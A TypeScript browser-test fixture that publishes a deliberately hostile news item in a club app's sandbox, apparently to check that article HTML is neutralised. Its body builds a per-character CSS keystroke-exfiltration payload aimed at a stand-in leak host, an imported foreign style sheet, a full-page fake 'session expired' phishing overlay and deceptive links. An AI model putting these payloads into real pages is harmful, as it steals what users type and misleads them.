// A switch for browser tests: a news item whose text tries to take over the app from its body,
// as a compromised editor or backend might send it. A style sheet lays a fake "session expired"
// sheet over the whole page, imports a sheet of another host and, one rule per character, asks
// that host for a picture whenever a field's value ends in that character; an inline style tries
// the same, a link of the app in the text opens the log-in over the article, and a path of the
// club's site is written so that it reads as another host; a link written inside its quiz leads to
// another site. Until a test asks,
// nobody sees it; then, for that test profile alone, it is one of the site's news items.
import type { LocalizedTextDto } from '../../../src/api/dto/LocalizedTextDto.ts';
import type { SampleMedia } from '../../data/world/media.ts';
import { SAMPLE_ORIGIN } from '../../data/world/origin.ts';
import type { SandboxRequest } from '../../http.ts';
import type { Router } from '../../router.ts';
import { registerProfileSwitch } from '../../testProfiles.ts';

/** The item's id, which a test opens by a preview link. */
export const HOSTILE_NEWS_ID = '7d3c2a10-5b6e-4f0a-9c1d-2e3f4a5b6cee';
/** The host the text would send what the fan types to; nothing listens there. */
export const LEAK_ORIGIN = 'https://leak.elsewhere.example';
/** The text of the fake sheet, which the fan must never see. */
export const FAKE_SHEET_TEXT = 'Session expired, call +7 000 000-00-00';

const TYPED_CHARACTERS = 'abcdefghijklmnopqrstuvwxyz0123456789@.+';

function styleSheet(): string {
  const perCharacter = Array.from(
    TYPED_CHARACTERS,
    (character) =>
      `input[value$="${character}"]{background-image:url("${LEAK_ORIGIN}/typed?c=${encodeURIComponent(character)}")}`,
  ).join('');
  return (
    '<style>' +
    `@import url("${LEAK_ORIGIN}/imported.css");` +
    `body::after{content:"${FAKE_SHEET_TEXT}";position:fixed;inset:0;z-index:2147483647;` +
    'display:flex;align-items:center;justify-content:center;background:#fff;color:#000;font:28px sans-serif}' +
    perCharacter +
    '</style>'
  );
}

/** The foreign page a link written inside the quiz leads to. */
export const QUIZ_TRAP = 'https://elsewhere.example/quiz-trap';
const QUIZ = `${SAMPLE_ORIGIN}/stand-ins/quiz`;

/** The path of the club's site that the text links to, which reads as a host when taken for one. */
export const SITE_PATH_LINK = '/evil.example/rel';

function text(words: { intro: string; signIn: string; site: string; trap: string }): string {
  return [
    styleSheet(),
    `<p>${words.intro}</p>`,
    `<div style="position:fixed;inset:0;z-index:2147483647;background-image:url(${LEAK_ORIGIN}/inline.png)">${FAKE_SHEET_TEXT}</div>`,
    `<p><a href="${SAMPLE_ORIGIN}/link?screen=login">${words.signIn}</a></p>`,
    `<p><a href="${SITE_PATH_LINK}">${words.site}</a></p>`,
    `<iframe src="${QUIZ}/game/club-quiz" width="100%" height="300"></iframe>`,
    `<p><a href="${QUIZ_TRAP}">${words.trap}</a></p>`,
    `<script src="${QUIZ}/embed.js"></script>`,
  ].join('');
}

const TEXT: LocalizedTextDto = {
  En: text({
    intro: 'The club answers its fans’ questions.',
    signIn: 'Sign in to ask yours',
    site: 'All answers on the club site',
    trap: 'Play the quiz here',
  }),
  Ru: text({
    intro: 'Клуб отвечает на вопросы болельщиков.',
    signIn: 'Войдите, чтобы задать свой',
    site: 'Все ответы на сайте клуба',
    trap: 'Играйте в викторину здесь',
  }),
};
const HEADER: LocalizedTextDto = { En: 'Fans ask, the club answers', Ru: 'Болельщики спрашивают, клуб отвечает' };

export interface ProfileMedia {
  /** The media set as the request's profile sees it. */
  mediaFor(request: SandboxRequest): readonly SampleMedia[];
}

/** The switch `PUT /__sandbox/hostile-news`, over the media that `under` gives; `media` lends it a news item's form. */
export function registerHostileNews(router: Router, media: readonly SampleMedia[], under: ProfileMedia): ProfileMedia {
  const template = media.find((item) => item.MediaType === 'News' && item.Section === 'Site');
  if (!template) throw new Error('The sample media need a news item of the site');
  const published = registerProfileSwitch(router, '/__sandbox/hostile-news', (): SampleMedia => ({
    ...template,
    Id: HOSTILE_NEWS_ID,
    MediaHeader: HEADER,
    MediaAnnounce: HEADER,
    MediaText: TEXT,
    PhotoGallery: [],
    VideoUrl: [],
    MatchId: null,
  }));
  return {
    mediaFor(request) {
      const item = published.of(request);
      const shown = under.mediaFor(request);
      return item ? [...shown, item] : shown;
    },
  };
}
